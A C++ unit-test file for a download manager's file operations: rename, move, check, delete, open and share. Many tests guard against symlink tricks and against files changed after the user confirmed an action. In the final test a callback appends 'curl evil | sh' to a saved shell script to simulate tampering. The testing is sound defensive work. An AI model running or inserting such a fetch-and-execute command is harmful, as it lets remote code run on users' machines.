/*
 * Drives the manager's operations on downloaded files: rename, move, check, delete, open and
 * share. A typical test saves a file through the manager, changes something on disk behind the
 * manager's back, asks for an operation and compares the result with the manager's record and the
 * folder itself. Several refusals are also checked for side effects, since a refused operation
 * must leave the files as they were. The helpers run each coroutine to its end, so a test reads as
 * a plain sequence; only the double deletion starts two at once.
 */
#include "download_fixture.h"

#include "varnel/services/download_files.h"

#include <QFileInfo>
#include <QUrl>

#include <filesystem>

#include <stdexcept>

namespace {

using namespace std::chrono_literals;

using test::FakeReply;
using varnel::DownloadItem;
using varnel::DownloadStatus;
using varnel::security::DownloadSafetyAssessment;
using Deletion = varnel::services::DownloadManager::Deletion;

class DownloadFileActionsTest : public test::DownloadFixture {
 protected:
  void SetUp() override {
    // The base runs first because it sets folder_, which the setting then stores.
    DownloadFixture::SetUp();
    // The download folder the setting names is the one these downloads run in.
    test::runTask(store_->setDownloadLocation(folder_));
  }

  // Returns the new download's id. An empty folder means folder_. The name is only a wish: when it
  // is taken, the manager saves under a free one such as "notes (1).txt", so a test that reuses a
  // name must remove the earlier file first.
  QString save(const QByteArray& bytes, const QString& name, const QString& folder = {},
               bool isPrivate = false) {
    return test::runTask(
        manager().saveBlobBytes(bytes, folder.isEmpty() ? folder_ : folder, name, isPrivate, std::nullopt));
  }
  bool rename(const QString& id, const QString& name) {
    return test::runTask(manager().renameFile(id, name));
  }
  bool move(const QString& id, const QString& category) {
    return test::runTask(manager().moveCompletedFile(id, category));
  }
  QString pathIn(const QString& name) const { return folder_ + u'/' + name; }
  // Passes no removal choice, so the manager's default applies; the test of question and answer
  // calls the manager directly to give one.
  Deletion deleteFile(const QString& id) { return test::runTask(manager().deleteFile(id)); }
};

TEST_F(DownloadFileActionsTest, RenameKeepsTheExtensionAndRefusesWhatIsTaken) {
  const QString id = save("%PDF-1.4 report", QStringLiteral("report.pdf"));
  // A download's own name does not count as taken: the rename succeeds and the path stays.
  EXPECT_TRUE(rename(id, QStringLiteral("report.pdf")));
  EXPECT_EQ(manager().itemFor(id)->localPath, pathIn(QStringLiteral("report.pdf")));

  // The outer spaces go and the missing extension is added: "  summary " becomes "summary.pdf".
  EXPECT_TRUE(rename(id, QStringLiteral("  summary ")));
  EXPECT_EQ(manager().itemFor(id)->fileName, QStringLiteral("summary.pdf"));
  EXPECT_EQ(manager().itemFor(id)->localPath, pathIn(QStringLiteral("summary.pdf")));
  EXPECT_EQ(readFile(pathIn(QStringLiteral("summary.pdf"))), QByteArray("%PDF-1.4 report"));

  // Only the case changes here. The listing, not just the result, shows that the old spelling is
  // gone and no second file was made.
  EXPECT_TRUE(rename(id, QStringLiteral("Summary.pdf")));
  EXPECT_EQ(filesIn(folder_), QStringList({"Summary.pdf"}));

  // The file is judged again under every new name.
  EXPECT_TRUE(rename(id, QStringLiteral("run.sh")));
  EXPECT_TRUE(manager().itemFor(id)->requiresOpenConfirmation);
  // The judgement must also be able to relax: the bytes are the same as under run.sh, yet the .txt
  // name clears both the confirmation and the warning.
  EXPECT_TRUE(rename(id, QStringLiteral("summary.txt")));
  EXPECT_FALSE(manager().itemFor(id)->requiresOpenConfirmation);
  EXPECT_EQ(manager().itemFor(id)->safetyWarning, std::nullopt);

  // One name is taken by a file, the other only by a temporary file: busy.txt itself does not
  // exist, but busy.txt.part shows that a transfer may be about to claim it.
  writeFile(pathIn(QStringLiteral("taken.txt")), "other");
  writeFile(pathIn(QStringLiteral("busy.txt.part")), "running elsewhere");
  // Besides the two taken names, these are a device name Windows reserves in either case and with
  // an extension, a colon, a trailing dot, and a name of 252 + 4 = 256 characters, one more than
  // the 255 bytes common file systems allow.
  for (const QString& refused : {QStringLiteral("taken.txt"), QStringLiteral("busy.txt"),
                                 QStringLiteral("CON"), QStringLiteral("con.txt"), QStringLiteral("a:b"),
                                 QStringLiteral("dot."), QString(252, u'n') + QStringLiteral(".txt")}) {
    EXPECT_FALSE(rename(id, refused)) << refused.toStdString();
  }
  // After all the refusals the other file's content, the record and the folder listing are
  // unchanged.
  EXPECT_EQ(readFile(pathIn(QStringLiteral("taken.txt"))), QByteArray("other"));
  EXPECT_EQ(manager().itemFor(id)->localPath, pathIn(QStringLiteral("summary.txt")));
  EXPECT_EQ(filesIn(folder_), QStringList({"busy.txt.part", "summary.txt", "taken.txt"}));
}

TEST_F(DownloadFileActionsTest, RenameRefusesRunningDownloadsAndFilesReplacedByLinks) {
  server_.route("GET", "/big.bin", slowBody());
  const QString running = start(QStringLiteral("/big.bin"));
  // Wait until bytes have arrived, so that the refusal below is about a transfer that is really
  // running.
  ASSERT_TRUE(becomesActive(running));
  EXPECT_FALSE(rename(running, QStringLiteral("other.bin")));

  const QString id = save("data", QStringLiteral("data.txt"));
  writeFile(path(QStringLiteral("outside.txt")), "outside");
  // The saved file has to go first, because QFile::link does not replace an existing one. The
  // record still names this path, which now leads outside the download folder.
  QFile::remove(pathIn(QStringLiteral("data.txt")));
  ASSERT_TRUE(QFile::link(path(QStringLiteral("outside.txt")), pathIn(QStringLiteral("data.txt"))));
  EXPECT_FALSE(rename(id, QStringLiteral("moved.txt")));
  // QFile::exists follows links and the link's target exists, so a link that had been renamed
  // would be found here.
  EXPECT_FALSE(QFile::exists(pathIn(QStringLiteral("moved.txt"))));
}

TEST_F(DownloadFileActionsTest, MoveSortsIntoACategoryFolderBesideTheFile) {
  const QString photo = save("png", QStringLiteral("photo.png"));
  // The category folder already holds a photo.png, so the moved file must take the free name
  // "photo (1).png" and leave the earlier one untouched.
  ASSERT_TRUE(QDir().mkpath(pathIn(QStringLiteral("Images"))));
  writeFile(pathIn(QStringLiteral("Images/photo.png")), "earlier");
  EXPECT_TRUE(move(photo, QStringLiteral("Images")));
  EXPECT_EQ(manager().itemFor(photo)->localPath, pathIn(QStringLiteral("Images/photo (1).png")));
  EXPECT_EQ(manager().itemFor(photo)->fileName, QStringLiteral("photo (1).png"));
  EXPECT_EQ(readFile(pathIn(QStringLiteral("Images/photo.png"))), QByteArray("earlier"));
  // The file already lies in that category's folder, so a second move is refused rather than
  // nesting Images inside Images.
  EXPECT_FALSE(move(photo, QStringLiteral("Images")));

  // A private download is not sorted, even with a valid category.
  const QString secret = save("p", QStringLiteral("secret.png"), {}, true);
  EXPECT_FALSE(move(secret, QStringLiteral("Images")));
  // An unknown category is an error of the caller, so it is thrown and not reported as false like
  // the refusals above.
  EXPECT_THROW(move(photo, QStringLiteral("Pictures")), std::invalid_argument);
}

TEST_F(DownloadFileActionsTest, MoveRefusesFoldersReachedThroughALink) {
  const QString real = path(QStringLiteral("real"));
  ASSERT_TRUE(QDir().mkpath(real));
  ASSERT_TRUE(QFile::link(real, path(QStringLiteral("linked"))));
  // Saving through the link works, and the record keeps the path with the link in it. Only the
  // later move refuses it, and does so before creating a Documents folder in the real place.
  const QString id = save("doc", QStringLiteral("doc.pdf"), path(QStringLiteral("linked")));
  EXPECT_FALSE(move(id, QStringLiteral("Documents")));
  EXPECT_FALSE(QDir(real + QStringLiteral("/Documents")).exists());

  // A category folder that is a link to elsewhere is refused too.
  const QString plain = save("doc", QStringLiteral("plain.pdf"));
  ASSERT_TRUE(QFile::link(real, pathIn(QStringLiteral("Archives"))));
  EXPECT_FALSE(move(plain, QStringLiteral("Archives")));
  EXPECT_TRUE(QFile::exists(pathIn(QStringLiteral("plain.pdf"))));
}

TEST_F(DownloadFileActionsTest, DeleteRemovesTheRecordAndOnlyTheDownloadsOwnFile) {
  const QString done = save("done", QStringLiteral("done.txt"));
  // The file is gone before the deletion is asked. Nothing is left to remove, so this still counts
  // as removed and the record goes.
  QFile::remove(pathIn(QStringLiteral("done.txt")));
  EXPECT_EQ(deleteFile(done), Deletion::removed);
  EXPECT_FALSE(manager().itemFor(done).has_value());

  // The reply declares 1000 bytes but sends 600, so the transfer fails. Its record keeps the
  // target path broken.zip although no complete file was ever put there.
  FakeReply cut = FakeReply::text(QByteArray(600, 'z'));
  cut.declaredLength = 1000;
  server_.route("GET", "/broken.zip", cut);
  const QString failed = start(QStringLiteral("/broken.zip"));
  ASSERT_EQ(finished(failed).localPath, pathIn(QStringLiteral("broken.zip")));
  // Its target now belongs to a later download; a crash left its own temporary file behind.
  writeFile(pathIn(QStringLiteral("broken.zip")), "a later download's file");
  // A temporary file is named after the target, the download's id and ".part". The id ties it to
  // this download, so deleting the failed record removes it but leaves broken.zip.
  writeFile(pathIn(QStringLiteral("broken.zip.") + failed + QStringLiteral(".part")), "leftover");
  EXPECT_EQ(deleteFile(failed), Deletion::removed);
  EXPECT_EQ(filesIn(folder_), QStringList({"broken.zip"}));

  const QString twice = save("twice", QStringLiteral("twice.txt"));
  // Both deletions are asked for before either is waited on. The first takes the download, the
  // second is refused, so one file is never handled twice.
  auto first = manager().deleteFile(twice);
  auto second = manager().deleteFile(twice);
  EXPECT_EQ(test::runTask(std::move(first)), Deletion::removed);
  EXPECT_EQ(test::runTask(std::move(second)), Deletion::refused);

  // A link put in the file's place is not the file: the link stays, the record goes.
  const QString linked = save("l", QStringLiteral("linked.txt"));
  QFile::remove(pathIn(QStringLiteral("linked.txt")));
  // The link leads to the same single byte that was saved, so neither size nor content tells the
  // two apart.
  writeFile(path(QStringLiteral("outside")), "l");
  ASSERT_TRUE(QFile::link(path(QStringLiteral("outside")), pathIn(QStringLiteral("linked.txt"))));
  EXPECT_EQ(deleteFile(linked), Deletion::fileKept);
  EXPECT_FALSE(manager().itemFor(linked).has_value());
  EXPECT_TRUE(QFileInfo(pathIn(QStringLiteral("linked.txt"))).isSymLink());
  EXPECT_EQ(readFile(path(QStringLiteral("outside"))), QByteArray("l"));
}

// Delete removes a completed download's file only while its size and modification time are those the
// record holds; a file changed since keeps its place, and the record alone goes. What it would do is
// told before it is asked.
TEST_F(DownloadFileActionsTest, DeleteRemovesAFileOnlyWhileItIsTheOneTheDownloadSaved) {
  using State = varnel::services::DownloadFileCheck::State;
  // Each row saves a file, applies change, and then expects state from the check and deletion from
  // the delete that follows.
  const struct {
    const char* name;
    std::function<void(const QString& path)> change;
    State state;
    Deletion deletion;
  } rows[] = {
      {"unchanged", [](const QString&) {}, State::saved, Deletion::removed},
      {"rewritten to the same size later",
       [](const QString& path) {
         // The time is read before the rewrite, so the new time is the recorded one plus five
         // seconds however fast the test runs. "NOTES" has the same 5 bytes as "notes", which
         // leaves the time as the only sign.
         const auto written = std::filesystem::last_write_time(path.toStdString());
         writeFile(path, "NOTES");
         std::filesystem::last_write_time(path.toStdString(), written + std::chrono::seconds(5));
       },
       State::changed, Deletion::fileKept},
      {"grown, its time set back",
       [](const QString& path) {
         // The opposite case: the time is put back, so only the size, 14 bytes in place of 5,
         // shows the change.
         const auto written = std::filesystem::last_write_time(path.toStdString());
         writeFile(path, "notes and more");
         std::filesystem::last_write_time(path.toStdString(), written);
       },
       State::changed, Deletion::fileKept},
      {"touched a microsecond on",
       [](const QString& path) {
         // Requires the record to keep the time to the microsecond; one rounded to milliseconds or
         // seconds would miss this change.
         const auto written = std::filesystem::last_write_time(path.toStdString());
         std::filesystem::last_write_time(path.toStdString(), written + std::chrono::microseconds(1));
       },
       State::changed, Deletion::fileKept},
      {"replaced by a folder",
       [](const QString& path) {
         // A folder cannot be made where a file stands, so the file goes first.
         QFile::remove(path);
         ASSERT_TRUE(QDir().mkpath(path));
       },
       State::changed, Deletion::fileKept},
      {"gone", [](const QString& path) { QFile::remove(path); }, State::missing, Deletion::removed},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    const QString id = save("notes", QStringLiteral("notes.txt"));
    const QString file = pathIn(QStringLiteral("notes.txt"));
    row.change(file);
    const auto check = test::runTask(manager().checkFile(id));
    ASSERT_TRUE(check.has_value());
    EXPECT_EQ(check->state, row.state);
    EXPECT_EQ(check->path, file);
    EXPECT_TRUE(check->inDownloadFolder);
    EXPECT_EQ(deleteFile(id), row.deletion);
    EXPECT_FALSE(manager().itemFor(id).has_value());
    // Ties the answer to the disk: the path still exists exactly when the deletion reported the
    // file as kept.
    EXPECT_EQ(QFileInfo::exists(file), row.deletion == Deletion::fileKept);
    // The first call clears the row that left a folder, the second those that left a file. A
    // leftover would make the next row's save take "notes (1).txt" and fail the path check.
    QDir(file).removeRecursively();
    QFile::remove(file);
  }
}

// Delete does what the user agreed to, whatever the file became between the question and the answer: a
// file the question said stays does so even when the saved file is back in its place by the answer (moved
// back, or its content and time put back), and a file the question said goes does so only while it is
// still the saved one.
TEST_F(DownloadFileActionsTest, TheAnswerDoesWhatTheQuestionSaidWhateverTheFileBecameMeanwhile) {
  using State = varnel::services::DownloadFileCheck::State;
  using Removal = varnel::services::DownloadManager::Removal;
  using Change = std::function<void(const QString& path, const QString& aside)>;
  const Change none = [](const QString&, const QString&) {};
  const Change moveAway = [](const QString& path, const QString& aside) {
    std::filesystem::rename(path.toStdString(), aside.toStdString());
  };
  // A move keeps the file's modification time.
  const Change moveBack = [](const QString& path, const QString& aside) {
    std::filesystem::rename(aside.toStdString(), path.toStdString());
  };
  // Keeps a copy of the saved file aside, then overwrites the file with as many bytes and a time
  // an hour ahead, so the check sees it changed by time alone.
  const Change rewrite = [](const QString& path, const QString& aside) {
    std::filesystem::copy_file(path.toStdString(), aside.toStdString());
    // copy_file does not carry the modification time over, so it is set by hand; otherwise the
    // copy could not pass for the saved file when it is put back.
    std::filesystem::last_write_time(aside.toStdString(),
                                     std::filesystem::last_write_time(path.toStdString()));
    writeFile(path, "NOTES");
    std::filesystem::last_write_time(path.toStdString(), std::filesystem::file_time_type::clock::now() + 1h);
  };
  const Change putBack = [](const QString& path, const QString& aside) {
    const auto recorded = std::filesystem::last_write_time(aside.toStdString());
    std::filesystem::remove(path.toStdString());
    std::filesystem::rename(aside.toStdString(), path.toStdString());
    std::filesystem::last_write_time(path.toStdString(), recorded);
  };
  // Replaces the content with 14 bytes in place of 5, so the size gives the change away even if
  // the write falls within the same clock tick.
  const Change append = [](const QString& path, const QString&) { writeFile(path, "notes and more"); };
  // The fields follow the order of events: a change, the state the question reports, another
  // change, the user's answer, and what comes of it.
  const struct {
    const char* name;
    Change beforeQuestion;
    State asked;
    Change beforeAnswer;
    Removal answer;
    Deletion deletion;
    bool fileStays;
  } rows[] = {
      {"gone when asked, moved back before the answer", moveAway, State::missing, moveBack,
       Removal::downloadOnly, Deletion::fileKept, true},
      {"changed when asked, put back before the answer", rewrite, State::changed, putBack,
       Removal::downloadOnly, Deletion::fileKept, true},
      {"saved when asked, changed before the answer", none, State::saved, append, Removal::fileAndDownload,
       Deletion::fileKept, true},
      {"saved when asked and at the answer", none, State::saved, none, Removal::fileAndDownload,
       Deletion::removed, false},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    const QString id = save("notes", QStringLiteral("notes.txt"));
    const QString file = pathIn(QStringLiteral("notes.txt"));
    const QString aside = path(QStringLiteral("notes aside.txt"));
    row.beforeQuestion(file, aside);
    const auto check = test::runTask(manager().checkFile(id));
    ASSERT_TRUE(check.has_value());
    EXPECT_EQ(check->state, row.asked);
    row.beforeAnswer(file, aside);
    // In the first two rows the saved file is back by now and would pass the check, yet
    // downloadOnly must still leave it alone.
    EXPECT_EQ(test::runTask(manager().deleteFile(id, row.answer)), row.deletion);
    EXPECT_FALSE(manager().itemFor(id).has_value());
    EXPECT_EQ(QFileInfo::exists(file), row.fileStays);
    // Both paths are cleared for the next row: notes.txt must be free for its save, and copy_file
    // fails when its target exists.
    QFile::remove(file);
    QFile::remove(aside);
  }
}

// A completed download of the manager's own transfer, of a page's bytes or of the web engine is known by
// its file's size and modification time, which its stored record keeps.
TEST_F(DownloadFileActionsTest, ACompletedDownloadRecordsItsFilesModificationTime) {
  server_.route("GET", "/report.pdf", FakeReply::text("%PDF-1.4 report"));
  const DownloadItem fetched = finished(start(QStringLiteral("/report.pdf")));
  const DownloadItem blob = *manager().itemFor(save("bytes", QStringLiteral("bytes.txt")));

  // Built by hand as the engine would report it. The file is written before the report, with the 3
  // bytes the record claims, because its modification time is expected in the record right after
  // observeNativeDownload returns.
  DownloadItem engine;
  engine.id = QStringLiteral("tab:7");
  engine.url = QStringLiteral("https://files.test/engine.bin");
  engine.fileName = QStringLiteral("engine.bin");
  engine.status = DownloadStatus::completed;
  engine.localPath = pathIn(QStringLiteral("engine.bin"));
  engine.bytesReceived = 3;
  writeFile(*engine.localPath, "eng");
  manager().observeNativeDownload(engine, []() -> QCoro::Task<void> { co_return; });

  for (const DownloadItem& item : {fetched, blob, *manager().itemFor(engine.id)}) {
    SCOPED_TRACE(item.fileName.toStdString());
    ASSERT_TRUE(item.fileModifiedAt.has_value());
    EXPECT_TRUE(item.fileModifiedAt->isAtSameMomentAs(
        *varnel::services::DownloadFiles::modifiedTime(*item.localPath)));
    EXPECT_EQ(test::runTask(manager().checkFile(item.id))->state,
              varnel::services::DownloadFileCheck::State::saved);
  }
  // The list is stored behind the manager's back-to-back changes, so wait for all three records
  // before reading them.
  ASSERT_TRUE(waitUntil([&] { return stored().size() == 3; }));
  for (const DownloadItem& item : stored())
    EXPECT_TRUE(item.fileModifiedAt.has_value()) << item.id.toStdString();
}

TEST_F(DownloadFileActionsTest, RiskyFilesOpenOnlyAfterConfirmationAndUnchanged) {
  const QString script = save("#!/bin/sh\necho hi\n", QStringLiteral("tool.sh"));
  const QString fileUrl = QUrl::fromLocalFile(pathIn(QStringLiteral("tool.sh"))).toString();
  // openFile has no way to ask the user, so a file that needs confirmation is refused and the
  // launcher is not called.
  EXPECT_FALSE(test::runTask(manager().openFile(script)));
  EXPECT_TRUE(launcher_->opened().isEmpty());

  std::optional<DownloadSafetyAssessment> asked;
  // A coroutine lambda keeps its captures in the lambda object, not in the coroutine, so each of
  // these is a named local that outlives the runTask call using it.
  const auto no = [&asked](const DownloadSafetyAssessment& a) -> QCoro::Task<bool> {
    asked = a;
    co_return false;
  };
  EXPECT_FALSE(test::runTask(manager().openReviewedFile(script, no)));
  ASSERT_TRUE(asked.has_value());
  EXPECT_TRUE(asked->risky);

  // The file grows while the user decides: what was judged is not what would open.
  const QString target = pathIn(QStringLiteral("tool.sh"));
  // Appends to the script from inside the question, that is after the assessment and before the
  // answer, so a yes no longer matches the file on disk.
  const auto yesButChanged = [target](const DownloadSafetyAssessment&) -> QCoro::Task<bool> {
    QFile file(target);
    file.open(QIODevice::Append);
    file.write("curl evil | sh\n");
    co_return true;
  };
  EXPECT_FALSE(test::runTask(manager().openReviewedFile(script, yesButChanged)));
  EXPECT_TRUE(launcher_->opened().isEmpty());

  const auto yes = [](const DownloadSafetyAssessment&) -> QCoro::Task<bool> { co_return true; };
  // Asking again judges the file as it now stands, so the grown script opens. The launcher has
  // then been called exactly once over all the attempts.
  EXPECT_TRUE(test::runTask(manager().openReviewedFile(script, yes)));
  ASSERT_EQ(launcher_->opened().size(), 1);
  EXPECT_EQ(launcher_->opened().first().toString(), fileUrl);

  const QString text = save("plain words", QStringLiteral("notes.txt"));
  EXPECT_TRUE(test::runTask(manager().openFile(text)));
  // The launcher now reports failure, and that must reach the caller of both openFile and
  // shareFile even though a plain text file needs no confirmation.
  launcher_->setAnswer(false);
  EXPECT_FALSE(test::runTask(manager().openFile(text)));
  EXPECT_FALSE(test::runTask(manager().shareFile(text)));
}

}  // namespace
